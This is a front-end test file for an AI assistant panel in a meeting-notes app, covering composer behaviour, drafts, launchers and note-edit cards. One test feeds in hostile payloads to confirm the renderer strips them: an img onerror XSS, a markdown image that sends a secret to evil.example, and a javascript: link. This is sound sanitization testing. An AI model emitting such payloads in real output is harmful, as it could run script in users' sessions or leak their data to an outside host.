import { act, fireEvent, render, screen, waitFor } from "@testing-library/react";
import type { ReactElement } from "react";
import { describe, expect, it, vi } from "vitest";
import { Navigator } from "../platform/navigator";
import { PlatformProvider } from "../platform/platform-context";
import { createFakePlatform } from "../platform/testing/fake-platform";
import { createTestClient } from "../session/testing/test-client";
import { AssistantPanel, type AssistantPanelProps } from "./assistant-panel";
import { AssistantPanelHandle } from "./assistant-panel-handle";

function shown(
  extra: Partial<AssistantPanelProps> = {},
  conversation: unknown = { sessionId: null, messages: [] },
) {
  const handle = new AssistantPanelHandle();
  const { client, transport } = createTestClient();
  transport.responder = () => ({ json: conversation });
  const props: AssistantPanelProps = { client, handle, meetingId: "mtg_0001", ...extra };
  const platform = createFakePlatform();
  const navigator = new Navigator();
  const wrap = (element: ReactElement) => (
    <PlatformProvider platform={platform} navigator={navigator}>
      {element}
    </PlatformProvider>
  );
  const view = render(wrap(<AssistantPanel {...props} />));
  const redraw = (next: AssistantPanelProps) => view.rerender(wrap(<AssistantPanel {...next} />));
  return { handle, props, view, client, redraw, navigator };
}

const composer = () => screen.queryByTestId("assistant-composer") as HTMLTextAreaElement | null;
const prompts = [
  { label: "Run: Send the deck", prompt: 'Complete this meeting action: "Send the deck".' },
  { label: "Draft: Reply to Ana", prompt: "Draft the reply." },
];

describe("AssistantPanel", () => {
  it.each([
    ["a meeting panel", { meetingId: "mtg_0001" }, "This note and meeting", true],
    ["the home panel", { meetingId: null }, "All accessible notes", false],
    ["a folder panel", { meetingId: null, folderIds: ["fld_1", "fld_2"] }, "fld_1, fld_2", false],
  ])("the bar of %s: label, hint and where the options go", (_name, extra, scope, optionsFirst) => {
    shown(extra as Partial<AssistantPanelProps>);
    const field = composer();
    expect(field?.getAttribute("aria-label")).toBe(`Message, ${scope}`);
    expect(field?.placeholder).toBe("Type or hold to speak");
    const options = screen.getByRole("button", { name: "Message options" });
    const before = (options.compareDocumentPosition(field as Node) & Node.DOCUMENT_POSITION_FOLLOWING) !== 0;
    expect(before).toBe(optionsFirst);
  });

  it("shows the host's suggestions after a tap into the empty field; picking one puts its prompt in, caret at the end", async () => {
    shown({ panelKey: "docked-mtg_0001", suggestedPrompts: prompts });
    expect(screen.queryByTestId("assistant-preset-scroll")).toBeNull();
    const tapped = composer() as HTMLTextAreaElement;
    tapped.setPointerCapture ??= () => {};
    fireEvent.pointerDown(tapped, { button: 0, pointerId: 1 });
    fireEvent.pointerUp(tapped, { button: 0, pointerId: 1 });
    await waitFor(() =>
      expect(screen.getByTestId("assistant-preset-scroll").textContent).toBe(
        "Run: Send the deckDraft: Reply to AnaShow my preferencesRemember a preference",
      ),
    );
    // Nothing to send: no send button at all.
    expect(screen.queryByRole("button", { name: "Send message" })).toBeNull();
    fireEvent.click(screen.getByText("Run: Send the deck"));
    const field = composer();
    await waitFor(() => expect(document.activeElement).toBe(field));
    expect(field?.value).toBe(prompts[0].prompt);
    expect(field?.selectionStart).toBe(prompts[0].prompt.length);
    await waitFor(() =>
      expect(screen.getByRole("button", { name: "Send message" })).toHaveProperty("disabled", false),
    );
  });

  it("a hidden panel draws no composer and takes no focus; shown again it does, and keeps what was typed", async () => {
    const { handle, props, redraw } = shown({ hidden: true, suggestedPrompts: prompts });
    expect(composer()).toBeNull();
    expect(screen.queryByTestId("assistant-preset-scroll")).toBeNull();
    act(() => handle.startComposing());
    expect(document.activeElement).toBe(document.body);

    redraw({ ...props, hidden: false });
    fireEvent.change(composer() as HTMLTextAreaElement, { target: { value: "typed" } });
    redraw({ ...props, hidden: true });
    redraw({ ...props, hidden: false });
    act(() => handle.focusComposer());
    await waitFor(() => expect(document.activeElement).toBe(composer()));
    expect(composer()?.value).toBe("typed");
  });

  it("the launcher opens only when the before-expand step agrees; a back press is the host's", async () => {
    let allow = false;
    const beforeExpand = async () => allow;
    const { handle, navigator } = shown({ fullScreenLauncher: true, panelKey: "mtg_0001", beforeExpand });
    const button = await screen.findByTestId("mtg_0001");
    expect(button.getAttribute("aria-label")).toBe("Chat about this meeting");
    await act(async () => fireEvent.click(button));
    expect(navigator.depth).toBe(0);

    allow = true;
    await act(async () => fireEvent.click(button));
    expect(navigator.currentName).toBe("assistant-full-screen");
    // A launcher leaves back presses to the host's other panel.
    expect(handle.handleBack()).toBe(false);
    await act(async () => navigator.pop());
    expect(navigator.depth).toBe(0);
    // The launcher never shows a docked card.
    expect(screen.queryByTestId("assistant-composer-panel")).toBeNull();
  });

  it("drawn again after it was gone, the panel brings back its scope's draft", () => {
    const { client, view } = shown({ meetingId: null });
    fireEvent.change(composer() as HTMLTextAreaElement, { target: { value: "for home" } });
    view.unmount();
    expect(client.composerDrafts.get("home")?.text).toBe("for home");
    // Another client has its own drafts.
    const other = shown({ meetingId: null });
    expect(composer()?.value).toBe("");
    other.view.unmount();
    // And a meeting's panel its own.
    const meeting = shown({ meetingId: "mtg_0001", client });
    expect(composer()?.value).toBe("");
    meeting.view.unmount();
    shown({ client, meetingId: null });
    expect(composer()?.value).toBe("for home");
  });

  it("an account change empties the composer and offers a refresh", async () => {
    const { client } = shown({ meetingId: null });
    fireEvent.change(composer() as HTMLTextAreaElement, { target: { value: "draft" } });
    act(() => client.setToken("token-b"));
    expect(composer()?.value).toBe("");
    expect(screen.getByTestId("assistant-notice").textContent).toBe(
      "Account changed. Refresh the conversation to continue.",
    );
    expect(screen.queryByRole("button", { name: "Send message" })).toBeNull();
    await act(async () => fireEvent.click(screen.getByRole("button", { name: "Refresh conversation" })));
    expect(screen.queryByRole("button", { name: "Refresh conversation" })).toBeNull();
    expect(screen.queryByTestId("assistant-notice")).toBeNull();
    expect(client.composerDrafts.size).toBe(0);
  });

  it("draws note-edit cards: only the newest proposal acts, Open note only with the hook", async () => {
    const edit = (state: string) => ({ meetingId: "mtg_0002", state, title: "Sync", date: "Jan 3" });
    const messages = [
      { id: "a0", role: "assistant", content: "Saved it.", noteEdit: edit("saved") },
      { id: "a1", role: "assistant", content: "Older.", noteEdit: edit("proposed") },
      { id: "a2", role: "assistant", content: "Shall I?", noteEdit: edit("proposed") },
    ];
    const openMeeting = vi.fn();
    const { client } = shown({ meetingId: null, pageForm: true, openMeeting }, { sessionId: "s1", messages });
    await waitFor(() => expect(screen.getByTestId("note-edit-a2")).toBeDefined());
    expect(screen.getByTestId("note-edit-a0").textContent).toContain(
      "Note change · Sync (Jan 3)Saved to the note",
    );
    expect(screen.getByTestId("note-edit-a1").textContent).toBe("Note change · Sync (Jan 3)");
    expect(screen.getByTestId("note-edit-a2").textContent).toContain("Not saved yet");
    expect(screen.getAllByTestId("note-edit-confirm")).toHaveLength(1);
    fireEvent.click(screen.getByTestId("note-edit-open-a0"));
    expect(openMeeting).toHaveBeenCalledWith("mtg_0002");
    const send = vi.spyOn(client, "streamRequest").mockReturnValue(new Promise(() => {}));
    fireEvent.click(screen.getByTestId("note-edit-confirm"));
    await waitFor(() => expect(send).toHaveBeenCalled());
    expect(send.mock.calls[0][1]).toMatchObject({
      message: "confirm",
      sessionId: "s1",
      expectedMessageId: "a2",
    });
    // The send runs: no card acts.
    await waitFor(() => expect(screen.queryByTestId("note-edit-confirm")).toBeNull());
  });
});

describe("AssistantPanel messages", () => {
  const hostile = [
    "<img src=x onerror=alert(1)>",
    "![leak](https://evil.example/p.png?q=secret)",
    "[run](javascript:alert(1))",
  ].join("\n\n");

  it("draws an answer's markdown without HTML, images or web-view navigation", async () => {
    const messages = [{ id: "a1", role: "assistant", content: hostile }];
    shown({ meetingId: null, pageForm: true }, { sessionId: "s1", messages });
    const body = await screen.findByTestId("assistant-selectable-a1");
    await waitFor(() => expect(body.textContent).toContain("<img src=x onerror=alert(1)>"));
    expect(body.querySelector("img")).toBeNull();
    expect(body.textContent).toContain("leak");
    for (const anchor of body.querySelectorAll("a"))
      expect(anchor.getAttribute("href")).not.toMatch(/^javascript:/i);
  });

  it("labels speakers; only answers get cards, the copy button and, with a stored id, feedback", async () => {
    const messages = [
      { id: "u1", role: "user", content: "Hi", createdAgent: { title: "Digest" } },
      {
        id: "a1",
        role: "assistant",
        content: "Done",
        createdAgent: { title: "Digest" },
        emailReview: { to: [] },
      },
      { id: "stream-draft", role: "assistant", content: "Still typing" },
    ];
    shown({ meetingId: null, pageForm: true }, { sessionId: "s1", messages });
    await screen.findByText("Still typing");
    expect(screen.getAllByText("You")).toHaveLength(1);
    expect(screen.getAllByText("Quorvel")).toHaveLength(2);
    expect(screen.getAllByRole("button", { name: "Open Agents · Digest" })).toHaveLength(1);
    expect(screen.getByText("Draft · not sent")).toBeTruthy();
    expect(screen.getAllByRole("button", { name: "Copy response" })).toHaveLength(2);
  });
});
